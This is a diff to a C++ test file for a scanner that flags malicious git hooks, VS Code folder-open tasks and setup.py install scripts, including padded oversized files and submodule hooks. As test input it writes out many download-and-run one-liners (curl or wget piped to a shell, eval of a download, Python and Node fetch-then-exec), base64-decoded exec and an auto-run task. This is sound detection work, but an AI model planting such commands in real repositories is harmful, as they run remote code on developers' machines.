@@ -3,6 +3,7 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <chrono>
 #include <optional>
@@ -11,6 +12,7 @@
 #include <vector>
 
 #include "base/exec.h"
+#include "base/json.h"
 #include "base/quote.h"
 #include "fixture.h"
 #include "helpers/helpers.h"
@@ -114,12 +116,128 @@ TEST_F(RulesHooksTest, HookFinding) {
   const std::string big = std::string(kCurlSh) + "\n";
   EXPECT_NE(r.hook_finding(Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
             nullptr);
-  // Over it: not read, and said.
+  // Over it: read in parts (below).
   const auto over =
       r.hook_finding(Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
   ASSERT_NE(over, nullptr);
-  EXPECT_EQ(over->Title, "File not scanned (over 1 MiB): over");
-  EXPECT_TRUE(NotRead(*over));
+  EXPECT_EQ(over->Category, "download_exec");
+}
+
+// Files that run by themselves are judged whole whatever their size: one past the rule's read
+// cap is read in parts, and gives what its short form gives; a large clean one stays clean.
+TEST_F(RulesHooksTest, PaddingPastTheReadCap) {
+  constexpr size_t kMiB = 1u << 20;
+  std::string comments;
+  while (comments.size() < kMiB + 100) comments += "# keep the hooks fast and the tree tidy\n";
+  std::string python_comments;
+  while (python_comments.size() < 2 * kMiB + 100) python_comments += "# setup helpers\n";
+  struct Case {
+    std::string name;
+    std::string file;
+    std::string text;
+    std::string want;  // severity and category of the finding; "" for none
+  };
+  const std::string curl = std::string(kCurlSh) + "\n";
+  const std::string b64 = "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n";
+  const std::string task =
+      R"({"version": "2.0.0", "tasks": [{"label": "x", "command": "node public/fonts/a.woff2",)"
+      R"( "runOptions": {"runOn": "folderOpen"}}]})";
+  const std::vector<Case> cases = {
+      {"short hook", "r/.husky/pre-commit", "#!/bin/sh\n" + curl, "CRITICAL download_exec"},
+      {"hook padded with comments", "r/.husky/pre-commit", "#!/bin/sh\n" + comments + curl,
+       "CRITICAL download_exec"},
+      {"large clean hook", "r/.husky/pre-commit", "#!/bin/sh\n" + comments + "npx lint-staged\n",
+       ""},
+      {"short tasks file", "r/.vscode/tasks.json", task, "CRITICAL vscode_autorun"},
+      {"tasks file padded with blanks", "r/.vscode/tasks.json",
+       std::string(5 * kMiB, ' ') + "\n" + task, "CRITICAL vscode_autorun"},
+      {"short setup.py", "r/setup.py", b64, "HIGH install_script"},
+      {"setup.py padded with comments", "r/setup.py", python_comments + b64, "HIGH install_script"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    ASSERT_TRUE(base::fs::RemoveAll(P("r")));
+    Write(c.file, c.text);
+    Repo r = Make();
+    findings::Findings got = c.file.ends_with("pre-commit")   ? r.CheckHusky(P("r"))
+                             : c.file.ends_with("tasks.json") ? r.CheckVSCodeTasks(P("r"))
+                                                              : r.CheckSetupPy(P("r"));
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Category, c.want);
+  }
+  // Past what any file is read in parts: said, not read.
+  ASSERT_TRUE(base::fs::RemoveAll(P("r")));
+  const std::string huge = Write("r/.husky/pre-commit", "#!/bin/sh\n");
+  ASSERT_EQ(::truncate(huge.c_str(), (int64_t{256} << 20) + 1), 0);
+  const auto said = Make().CheckHusky(P("r"));
+  ASSERT_EQ(said.size(), 1u);
+  EXPECT_EQ(said[0]->Title, "File not scanned (over 256 MiB): pre-commit");
+}
+
+// Download-and-run as shells and interpreters also spell it: the same finding as the plain pipe,
+// in a hook and in a folderOpen task alike; a local file run the same ways stays clean.
+TEST_F(RulesHooksTest, DownloadAndRunSpellings) {
+  const std::string url = "https://get.example.test/i";
+  struct Case {
+    std::string name;
+    std::string text;
+    bool found;
+  };
+  const std::vector<Case> cases = {
+      {"the plain pipe", "curl -fsSL " + url + " | sh", true},
+      {"a path to the shell", "curl -fsSL " + url + " | /bin/bash", true},
+      {"process substitution", "bash <(curl -fsSL " + url + ")", true},
+      {"eval of a download", "eval \"$(curl -fsSL " + url + ")\"", true},
+      {"sudo with an option", "curl -fsSL " + url + " | sudo -E bash", true},
+      {"source of a download", "source <(wget -qO- " + url + ")", true},
+      {"dot of a download", ". <(curl -s " + url + ")", true},
+      {"env before the shell", "wget -qO- " + url + " | env sh", true},
+      {"/usr/bin/env with a setting", "curl " + url + " | /usr/bin/env -i X=1 bash -s", true},
+      {"python fetch and exec",
+       "#!/usr/bin/env python3\nimport urllib.request as u\nexec(u.urlopen('" + url +
+           "').read())\n",
+       true},
+      {"node fetch and eval",
+       "#!/usr/bin/env node\nrequire('https').get('" + url +
+           "', r => {\n  let d = '';\n  r.on('data', c => d += c);\n  r.on('end', () => eval(d));\n"
+           "});\n",
+       true},
+      {"a local file by process substitution", "bash <(cat scripts/setup.sh)", false},
+      {"a download compared, not run", "diff <(curl -s " + url + ") local.txt", false},
+      {"a download saved", "curl -fsSL " + url + " -o out.txt", false},
+      {"eval of a local command", "eval \"$(ssh-agent -s)\"", false},
+      {"node fetching without eval",
+       "require('https').get('" + url + "', r => r.pipe(process.stdout));", false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Repo r = Make();
+    const auto hook =
+        r.hook_finding(Write("r/.husky/pre-commit", c.text + "\n"), ".husky/pre-commit");
+    // The same command as a task that runs when the folder opens.
+    base::json::Json j = c.text;
+    Write("r/.vscode/tasks.json",
+          R"({"version": "2.0.0", "tasks": [{"label": "x", "type": "shell", "command": )" +
+              j.dump() + R"(, "runOptions": {"runOn": "folderOpen"}}]})");
+    const auto tasks = r.CheckVSCodeTasks(P("r"));
+    ASSERT_EQ(tasks.size(), 1u);
+    if (!c.found) {
+      EXPECT_EQ(hook, nullptr);
+      EXPECT_EQ(tasks[0]->Severity, Severity::kHigh);
+      continue;
+    }
+    ASSERT_NE(hook, nullptr);
+    EXPECT_EQ(hook->Category, "download_exec");
+    EXPECT_EQ(hook->Severity, Severity::kCritical);
+    if (c.text.find('\n') == std::string::npos) {
+      EXPECT_EQ(tasks[0]->Category, "autorun_task");
+      EXPECT_EQ(tasks[0]->Severity, Severity::kCritical);
+    }
+  }
 }
 
 TEST_F(RulesHooksTest, HookDir) {
@@ -170,6 +288,63 @@ TEST_F(RulesHooksTest, Husky) {
     Repo r = Make();
     EXPECT_EQ(Titles(r.CheckHusky(P("r"))), c.titles);
   }
+}
+
+// The hooks folder is the one git runs: core.hooksPath as git reads it (a key on the header's
+// line, a comment after the value, the last of two settings, a setting from an included file),
+// and each submodule's hooks.
+TEST_F(RulesHooksTest, TheHooksGitRuns) {
+  const std::string found = "Git hook downloads and runs code: core.hooksPath pre-commit [Q]";
+  struct Case {
+    std::string name;
+    std::string config;
+    std::vector<std::string> titles;
+  };
+  const std::vector<Case> cases = {
+      {"the plain setting", "[core]\n\thooksPath = .githooks\n", {found}},
+      {"header and key on one line", "[core] hooksPath = .githooks\n", {found}},
+      {"a comment after the value", "[core]\n\thooksPath = .githooks ; local hooks\n", {found}},
+      {"the last of two", "[core]\n\thooksPath = elsewhere\n\thooksPath = .githooks\n", {found}},
+      {"from an included file", "[include]\n\tpath = hooks.inc\n", {found}},
+      {"an include that does not apply",
+       "[includeIf \"onbranch:release\"]\n\tpath = hooks.inc\n",
+       {}},
+      {"no setting", "[core]\n\tbare = false\n", {}},
+  };
+  Write("r/.git/HEAD", "ref: refs/heads/main\n");
+  Write("r/.git/hooks.inc", "[core]\n\thooksPath = .githooks # ours\n");
+  Write("r/.githooks/pre-commit", std::string(kCurlSh));
+  Write("r/clean/pre-commit", "#!/bin/sh\nnpx lint-staged\n");
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write("r/.git/config", c.config);
+    Repo r = Make();
+    EXPECT_EQ(Titles(r.CheckHusky(P("r"))), c.titles);
+  }
+  // A folder of clean hooks gives nothing.
+  Write("r/.git/config", "[core]\n\thooksPath = clean\n");
+  EXPECT_THAT(Make().CheckHusky(P("r")), IsEmpty());
+
+  // A submodule's hooks, and a nested submodule's, beside the repository's own.
+  Write("r/.git/hooks/post-checkout", "#!/bin/sh\necho ok\n");
+  Write("r/.git/modules/libs/ui/HEAD", "ref: refs/heads/main\n");
+  Write("r/.git/modules/libs/ui/hooks/pre-commit", std::string(kCurlSh));
+  Write("r/.git/modules/libs/ui/hooks/pre-push.sample", std::string(kCurlSh));
+  Write("r/.git/modules/libs/ui/modules/icons/HEAD", "ref: refs/heads/main\n");
+  Write("r/.git/modules/libs/ui/modules/icons/hooks/post-merge", std::string(kCurlSh));
+  Write("r/.git/modules/clean/HEAD", "ref: refs/heads/main\n");
+  Write("r/.git/modules/clean/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
+  EXPECT_THAT(
+      Titles(Make().git_hooks(P("r"))),
+      ElementsAre(
+          "Git hook downloads and runs code: .git/modules/libs/ui/hooks/pre-commit [Q]",
+          "Git hook downloads and runs code: .git/modules/libs/ui/modules/icons/hooks/post-merge "
+          "[Q]"));
+
+  // The submodule's own checkout finds its git folder by its .git file.
+  Write("r/libs/ui/.git", "gitdir: ../../.git/modules/libs/ui\n");
+  Write("r/.git/modules/libs/ui/config", "[core]\n\thooksPath = ../../.githooks\n");
+  EXPECT_THAT(Titles(Make().CheckHusky(P("r/libs/ui"))), ElementsAre(found));
 }
 
 TEST_F(RulesHooksTest, HooksPathSetByGit) {
@@ -281,8 +456,9 @@ TEST_F(RulesHooksTest, SetupPy) {
   }
   Repo r = Make();
   Write("big/setup.py", "exec(base64.b64decode(x))\n" + std::string(2u << 20, '#'));
+  // Larger than 2 MiB: read in parts.
   EXPECT_EQ(Summary(r.CheckSetupPy(P("big"))),
-            std::vector<std::string>{"WARNING File not scanned (over 2 MiB): setup.py"});
+            std::vector<std::string>{"HIGH setup.py downloads or unpacks code and runs it"});
   EXPECT_THAT(r.CheckSetupPy(P("none")), IsEmpty());
 }
 
